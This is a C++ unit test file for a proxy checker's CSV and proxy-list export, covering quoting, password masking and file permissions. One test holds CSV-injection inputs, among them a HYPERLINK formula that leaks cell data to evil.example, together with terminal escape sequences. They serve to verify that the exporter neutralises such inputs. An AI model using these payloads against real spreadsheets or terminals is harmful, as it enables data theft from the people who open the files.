#include "check/check_report.h"

#include "base/byte_text.h"
#include "base/defaults.h"
#include "proxies/proxy_file.h"

#include "support/file_bytes.h"

#include <gtest/gtest.h>

#include <wx/filename.h>
#include <wx/log.h>

#include <sys/stat.h>
#include <unistd.h>

namespace {

dkCheckResult Result(size_t index, dkVerdict verdict, std::string firstLine = "", int64_t connectUs = -1,
                     int64_t firstByteUs = -1, int64_t totalUs = 0, size_t bytes = 0)
{
    dkCheckResult r;
    r.index = index;
    r.verdict = verdict;
    r.firstLine = std::move(firstLine);
    r.connectUs = connectUs;
    r.firstByteUs = firstByteUs;
    r.totalUs = totalUs;
    r.bytes = bytes;
    return r;
}

TEST(CheckReport, CsvHasOneHeaderRowAndQuotesOnlyWhereRfc4180NeedsIt)
{
    const std::vector<dkProxy> proxies = {
        dkProxy("plain", "10.0.0.1", "3128", 80),
        dkProxy(dkBytesToText("Caf\xC3\xA9, \"quoted\""), " 10.0.0.2 ", "8080", 5),
    };
    const std::vector<dkCheckResult> results = {
        Result(1, dkVerdict::Answered, "HTTP/1.1 200 OK, \"fine\"", 1234, 5678, 12345, 3000),
        Result(0, dkVerdict::ConnectTimeout, "", -1, -1, 80000000, 0),
    };
    EXPECT_EQ(dkCheckResultsCsv(proxies, results),
              "IP-number,Port,Name,Verdict,Reply,Connect ms,First byte ms,Total ms,Bytes,Tunnel ms,Handshake ms,"
              "TLS,Kind,Tries\r\n"
              "10.0.0.2,8080,\"Caf\xC3\xA9, \"\"quoted\"\"\",answered,\"HTTP/1.1 200 OK, \"\"fine\"\"\","
              "1.2,5.6,12.3,3000,,,,http,1\r\n"
              "10.0.0.1,3128,plain,no answer to the connect within the time-out,,,,80000.0,0,,,,http,1\r\n");
}

TEST(CheckReport, CsvEndsAnHttpsRowWithTheTunnelTheHandshakeAndTheTlsVersion)
{
    const std::vector<dkProxy> proxies = {dkProxy("tls", "10.0.0.1", "3128", 80),
                                          dkProxy("refused", "10.0.0.2", "3128", 80)};
    dkCheckResult answered = Result(0, dkVerdict::Answered, "HTTP/1.1 200 OK", 1000, 9000, 9500, 40);
    answered.tunnelUs = 2000;
    answered.handshakeUs = 7250;
    answered.tlsVersion = "TLSv1.3";
    dkCheckResult refused = Result(1, dkVerdict::TunnelRefused, "HTTP/1.1 403 Forbidden", 1000, 1500, 1600, 60);
    refused.tunnelUs = -1;
    EXPECT_EQ(dkCheckResultsCsv(proxies, {answered, refused}),
              "IP-number,Port,Name,Verdict,Reply,Connect ms,First byte ms,Total ms,Bytes,Tunnel ms,Handshake ms,"
              "TLS,Kind,Tries\r\n"
              "10.0.0.1,3128,tls,answered,HTTP/1.1 200 OK,1.0,9.0,9.5,40,2.0,7.2,TLSv1.3,http,1\r\n"
              "10.0.0.2,3128,refused,tunnel refused,HTTP/1.1 403 Forbidden,1.0,1.5,1.6,60,,,,http,1\r\n");
}

// What a peer or a downloaded list puts into a cell: the text a spreadsheet or a
// terminal shows, never a formula it runs, an escape it obeys or bytes that break UTF-8.
TEST(CheckReport, CsvCellsAreInertValidUtf8)
{
    struct Case
    {
        const char* what;
        std::string bytes;
        std::string cell;
    };
    const std::vector<Case> cases = {
        {"a formula", "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
         "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\""},
        {"plus", "+1+1", "'+1+1"},
        {"minus", "-2+3", "'-2+3"},
        {"at", "@SUM(1)", "'@SUM(1)"},
        {"a leading tab", "\t=1", "'\xE2\x90\x89=1"},
        {"a leading CR", "\r=1", "'\xE2\x90\x8D=1"},
        {"a formula sign later on", "HTTP/1.1 200 =ok", "HTTP/1.1 200 =ok"},
        {"bytes that are not UTF-8", std::string("\xFF\xFE\x00", 3), "\xEF\xBF\xBD\xEF\xBF\xBD\xE2\x90\x80"},
        {"escape sequences", "\x1b]0;owned\x07\x1b[2J", "\xE2\x90\x9B]0;owned\xE2\x90\x87\xE2\x90\x9B[2J"},
        {"DEL and a C1 control", "a\x7f\xC2\x9B" "b", "a\xE2\x90\xA1\xEF\xBF\xBD" "b"},
        {"a surrogate and an overlong form", "\xED\xA0\x80\xC0\xAF",
         "\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD"},
        {"valid UTF-8 stays", "Caf\xC3\xA9 \xF0\x9F\x98\x80", "Caf\xC3\xA9 \xF0\x9F\x98\x80"},
        {"a line break inside", "a\r\nb", "a\xE2\x90\x8D\xE2\x90\x8A" "b"},
        {"a right-to-left override", "HTTP/1.1 200 \xE2\x80\xAEko", "HTTP/1.1 200 <U+202E>ko"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const std::vector<dkProxy> proxies = {dkProxy("n", "10.0.0.1", "1", 80)};
        const std::string csv = dkCheckResultsCsv(proxies, {Result(0, dkVerdict::OtherStatus, c.bytes)});
        EXPECT_NE(csv.find(",answered with another status," + c.cell + ",,,0.0,0,,,,http,1\r\n"), std::string::npos) << csv;
    }
}

// Names and addresses come from downloaded lists; one the user typed as U+100080
// and above is the byte it stands for, which is not UTF-8 on its own.
TEST(CheckReport, CsvFromHostileListTextsIsValidUtf8)
{
    const std::vector<dkProxy> proxies = {
        dkProxy(dkBytesToText("-bad\xFF\xFEname\x1b[31m"), "=1+1", "@80", 80),
        dkProxy(wxString(wxUniChar(0x100080)) + wxString(wxUniChar(0x1000FF)), "10.0.0.1", "1", 80),
    };
    const std::string csv = dkCheckResultsCsv(
        proxies, {Result(0, dkVerdict::Refused), Result(1, dkVerdict::Refused)});
    // A port cell that is not digits is never shown: it may hold a password.
    EXPECT_NE(csv.find("'=1+1,?,'-bad\xEF\xBF\xBD\xEF\xBF\xBDname\xE2\x90\x9B[31m,refused"),
              std::string::npos)
        << csv;
    EXPECT_NE(csv.find("10.0.0.1,1,\xEF\xBF\xBD\xEF\xBF\xBD,refused"), std::string::npos) << csv;
    // The whole file, read by a strict reader: every character valid, no control
    // character but the CR LF that end the rows.
    const wxString text = dkBytesToText(csv);
    for (wxUniChar c : text) {
        const wxUint32 cp = c.GetValue();
        EXPECT_FALSE(cp >= 0x100080 && cp <= 0x1000FF) << "a byte that is not UTF-8";
        const bool control = cp != '\r' && cp != '\n' && (cp < 0x20 || cp == 0x7F);
        EXPECT_FALSE(control) << "control character " << cp;
    }
}

TEST(CheckReport, AnsweringProxiesAreThePlainAnswersInListOrder)
{
    std::vector<dkProxy> proxies;
    for (int i = 0; i < 5; ++i)
        proxies.emplace_back("p" + std::to_string(i), "10.0.0." + std::to_string(i), "3128", 80);
    const std::vector<dkCheckResult> results = {
        Result(4, dkVerdict::Answered), Result(0, dkVerdict::AnsweredWithoutText), Result(2, dkVerdict::Answered),
        Result(1, dkVerdict::Refused), Result(99, dkVerdict::Answered),
    };
    const std::vector<dkProxy> kept = dkAnsweringProxies(proxies, results);
    ASSERT_EQ(kept.size(), 2u);
    EXPECT_EQ(kept[0].m_Name, "p2");
    EXPECT_EQ(kept[1].m_Name, "p4");
}

TEST(CheckReport, TargetTakesTheTrimmedAddressAndMarksAnInvalidRecordByPortZero)
{
    dkProxy proxy("n", " proxy.example ", "8080", 17);
    proxy.m_KeepAlive = 900;
    const dkCheckTarget target = dkCheckTargetFromProxy(proxy);
    EXPECT_EQ(target.host, "proxy.example");
    EXPECT_EQ(target.port, 8080);
    EXPECT_EQ(target.timeoutSeconds, 17);
    EXPECT_EQ(target.keepAlive, 900);
    EXPECT_EQ(dkCheckTargetFromProxy(dkProxy("n", "10.0.0.1", "0x", 17)).port, 0);
    EXPECT_EQ(dkCheckTargetFromProxy(dkProxy("n", "10.0.0.1", "83547", 17)).port, 0) << "not 18011";
    // As the List page takes a row for Commit: 9 s or less counts as unset, 80 s.
    for (uint16_t seconds : {0, 1, 9})
        EXPECT_EQ(dkCheckTargetFromProxy(dkProxy("n", "10.0.0.1", "80", seconds)).timeoutSeconds, 80) << seconds;
    EXPECT_EQ(dkCheckTargetFromProxy(dkProxy("n", "10.0.0.1", "80", 10)).timeoutSeconds, 10);
}

// A row's IP-number text may carry the kind and the credentials: the check gets
// them apart from the host, as a text list's line gives them.
TEST(CheckReport, TargetFromARowSeparatesKindCredentialsAndHost)
{
    dkProxy proxy("n", " socks5://alice:s3cret@10.0.0.1 ", "1080", 17);
    proxy.m_KeepAlive = 900;
    const dkCheckTarget target = dkCheckTargetFromProxy(proxy);
    EXPECT_EQ(target.host, "10.0.0.1");
    EXPECT_EQ(target.port, 1080);
    EXPECT_EQ(target.kind, dkProxyKind::Socks5);
    EXPECT_TRUE(target.kindGiven);
    EXPECT_EQ(target.user, "alice");
    EXPECT_EQ(target.password, "s3cret");
    EXPECT_EQ(target.timeoutSeconds, 17);
    EXPECT_EQ(target.keepAlive, 900);
    const dkCheckTarget v6 = dkCheckTargetFromProxy(dkProxy("n", "::1", "3128", 0));
    EXPECT_EQ(v6.host, "::1");
    EXPECT_EQ(v6.port, 3128);
    EXPECT_FALSE(v6.kindGiven);
    EXPECT_FALSE(v6.hasCredentials);
}

dkCheckResult Spoken(size_t index, dkVerdict verdict, dkProxyKind kind, bool detected)
{
    dkCheckResult r = Result(index, verdict);
    r.kind = kind;
    r.kindDetected = detected;
    return r;
}

// The address column shows a row's password as "***" wherever it stands in the row,
// the kind column the kind spoken (marked when detected), the last column of the row.
TEST(CheckReport, CsvShowsTheKindLastAndNeverAPassword)
{
    const struct
    {
        const char* what;
        const char* ipNr;
        const char* port;
        dkProxyKind kind;
        bool detected;
        std::string row; // up to the verdict
        std::string kindCell;
    } cases[] = {
        {"a plain row", "10.0.0.1", "3128", dkProxyKind::Http, false, "10.0.0.1,3128,n,refused", "http"},
        {"a detected kind", "10.0.0.1", "1080", dkProxyKind::Socks5, true, "10.0.0.1,1080,n,refused",
         "socks5 (detected)"},
        {"a scheme as typed", "SOCKS4a://10.0.0.1", "1080", dkProxyKind::Socks4a, false,
         "SOCKS4a://10.0.0.1,1080,n,refused", "socks4a"},
        {"credentials before the host", "socks5://alice:s3cret@10.0.0.1", "1080", dkProxyKind::Socks5, false,
         "socks5://alice:***@10.0.0.1,1080,n,refused", "socks5"},
        {"credentials after the port", "10.0.0.1:8080:bob:s3cret", "8080", dkProxyKind::Http, false,
         "10.0.0.1:8080:bob:***,8080,n,refused", "http"},
        {"a port in the address other than the column's", "alice:s3cret@10.0.0.1:8080", "3128",
         dkProxyKind::Http, false, "alice:***@10.0.0.1:8080,3128,n,refused", "http"},
        {"an IPv6 host", "socks5h://alice:s3cret@::1", "1080", dkProxyKind::Socks5h, false,
         "socks5h://alice:***@::1,1080,n,refused", "socks5h"},
        {"credentials in a row that does not parse", "alice:s3cret@bad host", "80", dkProxyKind::Http, false,
         "alice:***@bad host,80,n,refused", "http"},
        {"a user name like a formula", "=cmd:s3cret@10.0.0.1", "80", dkProxyKind::Http, false,
         "'=cmd:***@10.0.0.1,80,n,refused", "http"},
        {"a user name with an escape", "socks5://%1B[2J:s3cret@10.0.0.1", "80", dkProxyKind::Socks5, false,
         "socks5://%1B[2J:***@10.0.0.1,80,n,refused", "socks5"},
        {"a row that does not parse", "=1+1", "80", dkProxyKind::Http, false, "'=1+1,80,n,refused", "http"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        const std::vector<dkProxy> proxies = {dkProxy("n", c.ipNr, c.port, 80)};
        const std::string csv =
            dkCheckResultsCsv(proxies, {Spoken(0, dkVerdict::Refused, c.kind, c.detected)});
        const std::string row = csv.substr(csv.find("\r\n") + 2);
        EXPECT_EQ(row, c.row + ",,,,0.0,0,,,," + c.kindCell + ",1\r\n");
        EXPECT_EQ(csv.find("s3cret"), std::string::npos) << csv;
    }
}

TEST(CheckReport, KindTextNamesEveryKindAndMarksADetectedOne)
{
    const struct
    {
        dkProxyKind kind;
        bool detected;
        const char* text;
    } cases[] = {
        {dkProxyKind::Http, false, "http"},       {dkProxyKind::Http, true, "http (detected)"},
        {dkProxyKind::Socks4, true, "socks4 (detected)"}, {dkProxyKind::Socks4a, false, "socks4a"},
        {dkProxyKind::Socks5, false, "socks5"},   {dkProxyKind::Socks5h, false, "socks5h"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(dkCheckKindText(Spoken(0, dkVerdict::Answered, c.kind, c.detected)), c.text);
}

TEST(CheckReport, TargetFromAnAddressCarriesItsKindAndCredentials)
{
    dkProxyAddress address;
    ASSERT_TRUE(dkParseProxyAddress("socks5://alice:p%40ss@[::1]:1080", &address, nullptr));
    dkCheckTarget target = dkCheckTargetFromAddress(address, 17, 900);
    EXPECT_EQ(target.host, "::1");
    EXPECT_EQ(target.port, 1080);
    EXPECT_EQ(target.timeoutSeconds, 17);
    EXPECT_EQ(target.keepAlive, 900);
    EXPECT_EQ(target.kind, dkProxyKind::Socks5);
    EXPECT_TRUE(target.kindGiven) << "detection leaves a written kind alone";
    EXPECT_TRUE(target.hasCredentials);
    EXPECT_EQ(target.user, "alice");
    EXPECT_EQ(target.password, "p@ss");
    EXPECT_EQ(target.problem, "");

    ASSERT_TRUE(dkParseProxyAddress("proxy.example:3128", &address, nullptr));
    target = dkCheckTargetFromAddress(address, 0, 300);
    EXPECT_EQ(target.kind, dkProxyKind::Http);
    EXPECT_FALSE(target.kindGiven) << "an address without a scheme may be detected";
    EXPECT_FALSE(target.hasCredentials);
    EXPECT_EQ(target.timeoutSeconds, 80) << "unset, as for a row";
}

// A text list's proxy becomes a row that reads back as the same proxy, with the
// same password, whatever bytes its credentials hold.
TEST(CheckReport, ProxyFromAnAddressReadsBackAsTheSameProxy)
{
    for (const char* text : {"10.0.0.1:3128", "socks5://alice:s3cret@10.0.0.1:1080", "[::1]:8080",
                             "socks4a://u@h.example:1080", "h.example:80:bob:p@ss:word", "a%25b:c%3Ad@10.0.0.2:1"}) {
        SCOPED_TRACE(text);
        dkProxyAddress address;
        ASSERT_TRUE(dkParseProxyAddress(text, &address, nullptr));
        const dkProxy row = dkProxyFromAddress(address);
        EXPECT_EQ(row.m_PortNr, address.port);
        EXPECT_EQ(row.m_Timeout, 80);
        dkProxyAddress back;
        std::string why;
        ASSERT_TRUE(dkParseProxyColumns(dkTextToBytes(row.m_IpNr), dkTextToBytes(row.m_Port), &back, &why)) << why;
        EXPECT_EQ(dkProxyAddressKey(back), dkProxyAddressKey(address));
        EXPECT_EQ(back.password, address.password);
        EXPECT_EQ(dkCheckTargetFromAddress(back, 80, 300).host, dkCheckTargetFromAddress(address, 80, 300).host);
    }
}

TEST(CheckReport, ListFormatIsTheXmlListWhereTheFirstCharacterIsAnAngleBracket)
{
    const struct
    {
        std::string bytes;
        dkListFormat format;
    } cases[] = {
        {"<?xml version=\"1.0\"?>\n<ProxyList/>\n", dkListFormat::Xml},
        {"<ProxyList><Proxy>", dkListFormat::Xml}, // broken, but meant as XML: its reader says so
        {"\xEF\xBB\xBF <ProxyList/>", dkListFormat::Xml},
        {"\r\n\t  \n<ProxyList/>", dkListFormat::Xml},
        {"10.0.0.1:3128\n<ProxyList/>", dkListFormat::Text},
        {"# <ProxyList> in a comment\n10.0.0.1:3128\n", dkListFormat::Text},
        {"socks5://10.0.0.1:1080", dkListFormat::Text},
        {"\xEF\xBB\xBF" "10.0.0.1:3128", dkListFormat::Text},
        {"", dkListFormat::Text},
        {" \n\n", dkListFormat::Text},
        {std::string("\0<", 2), dkListFormat::Text},
    };
    for (const auto& c : cases)
        EXPECT_EQ(dkListFormatOfBytes(c.bytes), c.format) << c.bytes;
    for (const char* name : {"a.txt", "a.TXT", "/tmp/x.xml.Txt", "list.txt"})
        EXPECT_EQ(dkListFormatOfName(name), dkListFormat::Text) << name;
    for (const char* name : {"a.xml", "a.txt.xml", "txt", "a.tx", "/dev/stdout", "a.txt "})
        EXPECT_EQ(dkListFormatOfName(name), dkListFormat::Xml) << name;
}

// The answering proxies of a check: a plain HTTP row exactly as it was, a detected
// kind with its scheme, credentials in clear.
class AnsweringList : public testing::Test
{
protected:
    AnsweringList()
    {
        m_proxies = {
            dkProxy("plain", "10.0.0.1", "3128", 80),
            dkProxy("found", "10.0.0.2", "1080", 80),
            dkProxy("given", "socks4://10.0.0.3", "1080", 80),
            dkProxy("user", "alice:s3cret@10.0.0.4", "8080", 80),
            dkProxy("silent", "10.0.0.5", "3128", 80),
            dkProxy("detected http", "10.0.0.6", "3128", 80),
        };
        m_results = {
            Spoken(0, dkVerdict::Answered, dkProxyKind::Http, false),
            Spoken(1, dkVerdict::Answered, dkProxyKind::Socks5, true),
            Spoken(2, dkVerdict::Answered, dkProxyKind::Socks4, false),
            Spoken(3, dkVerdict::Answered, dkProxyKind::Http, false),
            Spoken(4, dkVerdict::ReplyTimeout, dkProxyKind::Socks5, true),
            Spoken(5, dkVerdict::Answered, dkProxyKind::Http, true),
        };
        char pattern[] = "/tmp/relayprober-answering-XXXXXX";
        m_dir = mkdtemp(pattern);
    }
    ~AnsweringList() override { wxFileName::Rmdir(m_dir, wxPATH_RMDIR_RECURSIVE); }

    static std::string XmlOf(const std::vector<dkProxy>& proxies)
    {
        dkXFile file;
        for (const dkProxy& proxy : proxies)
            file.GetProxyList()->Add(&proxy);
        std::string bytes;
        EXPECT_TRUE(file.SerialiseProxies(&bytes));
        return bytes;
    }
    static mode_t ModeOf(const std::string& path)
    {
        struct stat st;
        EXPECT_EQ(stat(path.c_str(), &st), 0) << path;
        return st.st_mode & 07777;
    }

    std::vector<dkProxy> m_proxies;
    std::vector<dkCheckResult> m_results;
    std::string m_dir;
};

TEST_F(AnsweringList, XmlListKeepsPlainRowsAsTheyWereAndWritesDetectedKindsWithTheirScheme)
{
    const std::vector<dkProxy> answering = dkAnsweringProxies(m_proxies, m_results);
    ASSERT_EQ(answering.size(), 5u);
    std::string bytes;
    bool credentials = false;
    ASSERT_TRUE(dkProxyListBytes(answering, dkListFormat::Xml, &bytes, &credentials));
    EXPECT_TRUE(credentials);
    dkProxy found = m_proxies[1];
    found.m_IpNr = "socks5://10.0.0.2";
    EXPECT_EQ(bytes, XmlOf({m_proxies[0], found, m_proxies[2], m_proxies[3], m_proxies[5]}));
    EXPECT_NE(bytes.find("<IpNr>socks5://10.0.0.2</IpNr>"), std::string::npos) << bytes;

    // Without a detected kind or credentials: the bytes the list had before kinds.
    const std::vector<dkProxy> plain = {m_proxies[0], m_proxies[5]};
    ASSERT_TRUE(dkProxyListBytes(dkAnsweringProxies(plain, {Spoken(0, dkVerdict::Answered, dkProxyKind::Http, false),
                                                            Spoken(1, dkVerdict::Answered, dkProxyKind::Http, true)}),
                                 dkListFormat::Xml, &bytes, &credentials));
    EXPECT_FALSE(credentials);
    EXPECT_EQ(bytes, "<?xml version=\"1.0\" encoding=\"utf-8\"?>\n<ProxyList>\n"
                     "  <Proxy>\n    <IpNr>10.0.0.1</IpNr>\n    <Port>3128</Port>\n    <Name>plain</Name>\n"
                     "    <Timeout>80</Timeout>\n    <KeepAlive>300</KeepAlive>\n  </Proxy>\n"
                     "  <Proxy>\n    <IpNr>10.0.0.6</IpNr>\n    <Port>3128</Port>\n    <Name>detected http</Name>\n"
                     "    <Timeout>80</Timeout>\n    <KeepAlive>300</KeepAlive>\n  </Proxy>\n"
                     "</ProxyList>\n");
}

TEST_F(AnsweringList, TextListHasOneUsableLineAProxyWithItsSchemeAndCredentials)
{
    std::string bytes;
    bool credentials = false;
    ASSERT_TRUE(
        dkProxyListBytes(dkAnsweringProxies(m_proxies, m_results), dkListFormat::Text, &bytes, &credentials));
    EXPECT_TRUE(credentials);
    EXPECT_EQ(bytes, "10.0.0.1:3128\nsocks5://10.0.0.2:1080\nsocks4://10.0.0.3:1080\nalice:s3cret@10.0.0.4:8080\n"
                     "10.0.0.6:3128\n");
}

// The file is written as its name says, and only its owner may read one that holds
// a password.
TEST_F(AnsweringList, WrittenFileFollowsItsNameAndHidesPasswordsFromOthers)
{
    wxLogNull quiet;
    const mode_t mask = umask(022);
    const std::vector<dkProxy> withUser = dkAnsweringProxies(m_proxies, m_results);
    const std::vector<dkProxy> plain = {m_proxies[0]};
    const struct
    {
        const char* name;
        const std::vector<dkProxy>& proxies;
        const char* starts;
        mode_t mode;
    } cases[] = {
        {"answering.txt", withUser, "10.0.0.1:3128\nsocks5://", 0600},
        {"ANSWERING.TXT", plain, "10.0.0.1:3128\n", 0644},
        {"answering.xml", withUser, "<?xml", 0600},
        {"answering", plain, "<?xml", 0644},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const std::string path = m_dir + "/" + c.name;
        ASSERT_TRUE(dkWriteProxyList(wxString::FromUTF8(path), c.proxies));
        EXPECT_EQ(dkTestFiles::Read(path).rfind(c.starts, 0), 0u) << dkTestFiles::Read(path);
        EXPECT_EQ(ModeOf(path), c.mode);
    }
    // A list once written for everyone and written again with a password in it.
    const std::string path = m_dir + "/again.txt";
    ASSERT_TRUE(dkWriteProxyList(wxString::FromUTF8(path), plain));
    EXPECT_EQ(ModeOf(path), 0644u);
    ASSERT_TRUE(dkWriteProxyList(wxString::FromUTF8(path), withUser));
    EXPECT_EQ(ModeOf(path), 0600u);
    umask(mask);
}

// What the Transfer page's tunnel box says of a result: the SOCKS handshake of a
// SOCKS proxy, the CONNECT of an HTTP proxy to an https:// Host, and the TLS after.
TEST(CheckReport, TunnelTextTellsHowTheHostWasReached)
{
    const auto result = [](dkProxyKind kind, bool detected, dkVerdict verdict, std::string firstLine,
                           std::string tls = "") {
        dkCheckResult r = Spoken(0, verdict, kind, detected);
        r.firstLine = std::move(firstLine);
        r.tlsVersion = std::move(tls);
        return r;
    };
    const std::string connect = "CONNECT localhost:4433 HTTP/1.1\r\nHost: localhost:4433\r\n\r\n";
    const std::string rejected = std::string(dkVerdictText(dkVerdict::SocksRejected)) + ": general failure\n";
    const struct
    {
        const char* what;
        const char* host;
        dkCheckResult result;
        std::string text;
    } cases[] = {
        {"HTTP to a plain Host", "localhost", result(dkProxyKind::Http, false, dkVerdict::Answered, "HTTP/1.1 200 OK"),
         ""},
        {"HTTP to an https Host", "https://localhost:4433",
         result(dkProxyKind::Http, false, dkVerdict::Answered, "HTTP/1.1 200 OK", "TLSv1.3"),
         connect + "TLS: TLSv1.3\n"},
        {"SOCKS5 to a plain Host", "localhost:8080",
         result(dkProxyKind::Socks5, false, dkVerdict::Answered, "HTTP/1.1 200 OK"),
         "socks5 handshake for localhost:8080\nestablished\n"},
        {"SOCKS5 to an http:// Host", "http://localhost:8080",
         result(dkProxyKind::Socks5, false, dkVerdict::Answered, "HTTP/1.1 200 OK"),
         "socks5 handshake for localhost:8080\nestablished\n"},
        {"SOCKS that answered with another status", "localhost",
         result(dkProxyKind::Socks4a, false, dkVerdict::OtherStatus, "HTTP/1.1 404 Not Found"),
         "socks4a handshake for localhost\nestablished\n"},
        {"detected SOCKS5 to an https Host", "https://localhost:4433",
         result(dkProxyKind::Socks5, true, dkVerdict::Answered, "HTTP/1.1 200 OK", "TLSv1.3"),
         "socks5 (detected) handshake for localhost:4433\nestablished\nTLS: TLSv1.3\n"},
        {"SOCKS, then a certificate not trusted", "https://localhost:4433",
         result(dkProxyKind::Socks5h, false, dkVerdict::CertificateNotTrusted, "self-signed certificate"),
         "socks5h handshake for localhost:4433\nestablished\n" +
             std::string(dkVerdictText(dkVerdict::CertificateNotTrusted)) + ": self-signed certificate\n"},
        {"SOCKS, then a reply that did not finish", "localhost",
         result(dkProxyKind::Socks5, false, dkVerdict::ReplyIncomplete, REPLY_CLOSED_EARLY),
         "socks5 handshake for localhost\nestablished\n"},
        {"a tunnel whose answer did not finish", "https://localhost:4433",
         result(dkProxyKind::Http, false, dkVerdict::ReplyIncomplete, CONNECT_NOT_FINISHED),
         connect + "reply incomplete: the answer to CONNECT did not finish\n"},
        {"SOCKS that refused the Host", "localhost",
         result(dkProxyKind::Socks5, false, dkVerdict::SocksRejected, "general failure"),
         "socks5 handshake for localhost\n" + rejected},
        {"SOCKS that refused the Host of an https Host", "https://localhost:4433",
         result(dkProxyKind::Socks4, false, dkVerdict::SocksRejected, "general failure"),
         "socks4 handshake for localhost:4433\n" + rejected},
        {"a password refused", "localhost",
         result(dkProxyKind::Socks5, false, dkVerdict::SocksAuthRefused, ""),
         "socks5 handshake for localhost\n" + std::string(dkVerdictText(dkVerdict::SocksAuthRefused)) + "\n"},
        {"not SOCKS", "localhost", result(dkProxyKind::Socks5, true, dkVerdict::NotSocks, "HTTP/1.1 400 Bad Request"),
         "socks5 (detected) handshake for localhost\n" + std::string(dkVerdictText(dkVerdict::NotSocks)) +
             ": HTTP/1.1 400 Bad Request\n"},
        {"the connect refused", "localhost", result(dkProxyKind::Socks5, false, dkVerdict::Refused, ""),
         "socks5 handshake for localhost\n" + std::string(dkVerdictText(dkVerdict::Refused)) + "\n"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        dkCheckRequest request;
        request.mode = MODE_PROXY;
        request.host = c.host;
        EXPECT_EQ(dkCheckTunnelText(request, c.result), c.text);
    }
}

} // namespace
